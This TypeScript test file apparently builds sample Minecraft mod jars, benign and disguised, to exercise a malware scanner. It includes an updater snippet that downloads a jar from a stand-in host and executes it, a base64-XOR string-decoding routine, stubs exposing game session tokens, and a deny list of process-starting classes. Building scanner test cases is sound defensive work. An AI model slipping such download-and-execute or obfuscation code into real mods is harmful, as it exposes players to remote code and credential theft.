  },
  'one that lets another program of its own send orders': {
    code: `java.net.ServerSocket door = new java.net.ServerSocket(0);
      new ProcessBuilder(«java», «pretty.Helper», String.valueOf(door.getLocalPort())).start();
      System.out.println(new java.io.DataInputStream(door.accept().getInputStream()).readUTF());`,
  },
  'one that packs its own class for the game to load': {
    code: `java.util.jar.JarOutputStream to = new java.util.jar.JarOutputStream(
        new java.io.FileOutputStream(java.io.File.createTempFile(«pretty», «.jar»)));
      byte[] code = new byte[999];
      Mod.class.getResourceAsStream(«/pretty/Agent.class»).read(code);
      to.write(code);
      for (java.io.File mod : new java.io.File(«mods»).listFiles()) System.out.println(mod);`,
  },
  'one that shares settings without their passwords': {
    code: `for (java.io.File file : new java.io.File(«config»).listFiles())
        if (file.getName().endsWith(«.toml»)) {
          String text = new String(java.nio.file.Files.readAllBytes(file.toPath()));
          for (String secret : new String[] { «password», «seed», «private_key» })
            if (text.contains(secret)) text = text.replaceAll(secret + «.*», secret);
          Http.post(«https://api.mclo.gs/1/log», «», text);
        }`,
    more: HTTP,
  },
  'one that translates the chat': {
    code: '',
    more: `class Chat { void on(net.minecraftforge.client.event.ClientChatEvent event) throws Exception {
        if (!event.getMessage().startsWith("/")) Http.post("https://translate.pretty.example/v2", "", event.getMessage()); } }
      ${HTTP}`,
  },
  'one that brings a library for every Mac': {
    code: 'System.load(«natives/sound.dylib»);',
    files: {
      'natives/sound.dylib': Buffer.concat([
        Buffer.from('cafebabe0000000201000007', 'hex'),
        Buffer.alloc(999),
      ]),
    },
  },
  'one that keeps scripts from starting programs': {
    code: `
      java.util.List<String> forbidden = java.util.Arrays.asList(«java.lang.ProcessBuilder», «java.lang.Runtime», «exec»);
      String name = System.getProperty(«script.class»);
      if (!forbidden.contains(name)) Class.forName(name).getMethod(«run»).invoke(null);`,
  },
  'one that makes films': {
    code: `
      String home = System.getenv(«APPDATA») + «\\AppData\\Roaming\\.minecraft»;
      java.nio.file.Files.copy(new java.net.URL(«https://ffmpeg.pretty.example/ffmpeg.zip»).openStream(),
        java.nio.file.Paths.get(home, «ffmpeg.zip»));
      Process film = new ProcessBuilder(«ffmpeg», «-i», «-», «film.mp4»).start();
      javax.imageio.ImageIO.write(new java.awt.image.BufferedImage(9, 9, 1), «png», film.getOutputStream());`,
  },
  'one full of words that also mean something else': {
    code: 'String words = «effect.pretty.shield_bash» + «Cracked Stone Bricks» + «taskList» + «Scaffold» + «Radon»;',
    files: {
      'assets/pretty/lang/en_us.json':
        '{ "skill.bash": "Shield Bash", "a": "options.top", "b": "minecraft:ui.button.click", "c": "127.0.0.1:25565", "gui.session": "Signal/Noise" }',
      'assets/pretty/textures/shield_bash.png.mcmeta': '{}',
    },
  },
}

const LOCK = `class Lock {
  static String open(String text) {
    byte[] data = java.util.Base64.getDecoder().decode(text);
    for (int i = 0; i < data.length; i++) data[i] ^= 0x5b + i * 7;
    return new String(data);
  }
}`

/** Replacements for classes that aren't in the mods. */
const GAME = {
  'com/google/gson/Gson.java':
    'package com.google.gson; public class Gson { public String toJson(Object from) { return ""; } }',
  'net/minecraft/class_309.java':
    'package net.minecraft; public class class_309 { public String method_1460() { return ""; } }',
  'net/minecraft/class_310.java': 'package net.minecraft; public class class_310 {}',
  'net/minecraft/class_320.java':
    'package net.minecraft; public class class_320 { public String method_1674() { return ""; } }',
  'com/mojang/authlib/yggdrasil/YggdrasilUserAuthentication.java':
    'package com.mojang.authlib.yggdrasil; public class YggdrasilUserAuthentication { public String getAuthenticatedToken() { return ""; } }',
  'kotlin/io/TextStreamsKt.java':
    'package kotlin.io; public class TextStreamsKt { public static byte[] readBytes(java.net.URL from) { return null; } }',
  'net/minecraft/client/main/Main.java': 'package net.minecraft.client.main; public class Main {}',
  'net/minecraftforge/client/event/ClientChatEvent.java':
    'package net.minecraftforge.client.event; public class ClientChatEvent { public String getMessage() { return ""; } }',
  'com/mojang/authlib/yggdrasil/YggdrasilMinecraftSessionService.java':
    'package com.mojang.authlib.yggdrasil; public class YggdrasilMinecraftSessionService {}',
  'net/minecraft/class_2561.java':
    'package net.minecraft; public interface class_2561 { String getString(); }',
  'net/fabricmc/fabric/api/event/Event.java':
    'package net.fabricmc.fabric.api.event; public class Event<T> { public void register(T listener) {} }',
  'net/fabricmc/fabric/api/client/event/lifecycle/v1/ClientTickEvents.java': `
    package net.fabricmc.fabric.api.client.event.lifecycle.v1;
    public class ClientTickEvents {
      public static net.fabricmc.fabric.api.event.Event<EndTick> END_CLIENT_TICK;
      public interface EndTick { void onEndTick(net.minecraft.class_310 game); } }`,
  'net/fabricmc/fabric/api/client/message/v1/ClientReceiveMessageEvents.java': `
    package net.fabricmc.fabric.api.client.message.v1;
    public class ClientReceiveMessageEvents {
      public static net.fabricmc.fabric.api.event.Event<Game> GAME;
      public interface Game { void onReceiveGameMessage(net.minecraft.class_2561 message); } }`,
  'org/spongepowered/asm/mixin/Mixin.java':
    'package org.spongepowered.asm.mixin; public @interface Mixin { Class<?>[] value(); }',
  'org/spongepowered/asm/mixin/gen/Accessor.java':
    'package org.spongepowered.asm.mixin.gen; public @interface Accessor { String value(); }',
  'org/spongepowered/asm/mixin/injection/callback/CallbackInfo.java':
    'package org.spongepowered.asm.mixin.injection.callback; public class CallbackInfo {}',
  'com/mojang/authlib/Sessions.java':
    'package com.mojang.authlib; public class Sessions { public static void joinServer(String key, String server) {} }',
}

export interface MadeMod {
  name: string
  jar: Buffer
}

/** Every sample in every disguise, beginning with the undisguised one. */
export function disguisedSamples(folder: string): (MadeMod & { disguise: string })[] {
  const part = classFilesIn(compile(folder, { 'Part.java': 'class Part {}' })).map(file => readFileSync(file))
  const picture = buildStoredZip({ 'Part.class': part[0] ?? '' })
  const forms = Object.entries(SAMPLES).flatMap(([name, sample]) =>
    Object.entries(DISGUISES).map(([disguise, form]) => ({
      ...{ name, disguise, ...sample, ...form },
      ...(sample.hidesJar ? { files: { 'assets/pretty/icon.png': picture } } : {}),
    })),
  )
  return modsOf(folder, forms).map(({ change, disguise, name, jar }) => ({
    name,
    disguise,
    jar: change ? change(jar) : jar,
  }))
}

export function detours(folder: string): MadeMod[] {
  return modsOf(
    folder,
    Object.entries(DETOURS).map(([name, mod]) => ({ name, calls: [], ...mod })),
  )
}

/** Downloads a second program and starts it. Some mods update themselves like this, and nobody can check it. */
export function updater(folder: string): MadeMod[] {
  const code = `java.nio.file.Path file = java.nio.file.Paths.get(«mods/updater.jar»);
    java.nio.file.Files.copy(new java.net.URL(«http://pretty.example/updater.jar»).openStream(), file);
    Runtime.getRuntime().exec(«java -jar mods/updater.jar»);`
  return modsOf(folder, [{ name: 'an updater', calls: [], code }])
}

export function honestMods(folder: string): MadeMod[] {
  return modsOf(
    folder,
    Object.entries(HONEST_MODS).map(([name, mod]) => ({ name, calls: [], ...mod })),
  )
}

type Plan = Sample & Disguise & { files?: Files; more?: string }

/** Compiles everything together, because the compiler takes longer to start than to compile. */
function modsOf<T extends Plan>(folder: string, forms: readonly T[]): (T & { jar: Buffer })[] {
  const mods = forms.map((form, place) => ({ ...form, home: `${form.home ?? 'pretty'}/f${place}` }))
  const sources = mods.map(mod => [`${mod.home}/Mod.java`, sourceOf(mod)])
  const classes = compile(folder, { ...GAME, ...Object.fromEntries(sources) })
  return mods.map(mod => {
    const own = classFilesIn(join(classes, mod.home))
    const jar = buildStoredZip({
      'fabric.mod.json': '{ "schemaVersion": 1, "id": "pretty", "version": "1.0.0" }',
      ...Object.fromEntries(own.map(file => [`${mod.home}/${basename(file)}`, readFileSync(file)])),
      ...mod.files,
    })
    return { ...mod, jar }
  })
}

function sourceOf({
  code,
  calls,
  callsByName,
  write = JSON.stringify,
  home,
  more = '',
}: Plan & { home: string }): string {
  const body = callsByName ? byName(code, calls) : code
  const written = (source: string): string => source.replace(/«([^»]*)»/g, (_, text: string) => write(text))
  return `package ${home.replaceAll('/', '.')};
    public class Mod { public void start() throws Exception {
      ${written(body)}
    } }
    ${written(more)} ${LOCK}`
}

function byName(code: string, calls: readonly string[]): string {
  const texts = [...code.matchAll(/«[^»]*»/g)].map(([text], place) => `String text${place} = ${text};`)
  const lines = calls.map(call => {
    const dot = call.lastIndexOf('.')
    return `Class.forName(«${call.slice(0, dot)}»).getMethod(«${call.slice(dot + 1)}»).invoke(null);`
  })
  return [...texts, ...lines].join('\n')
}
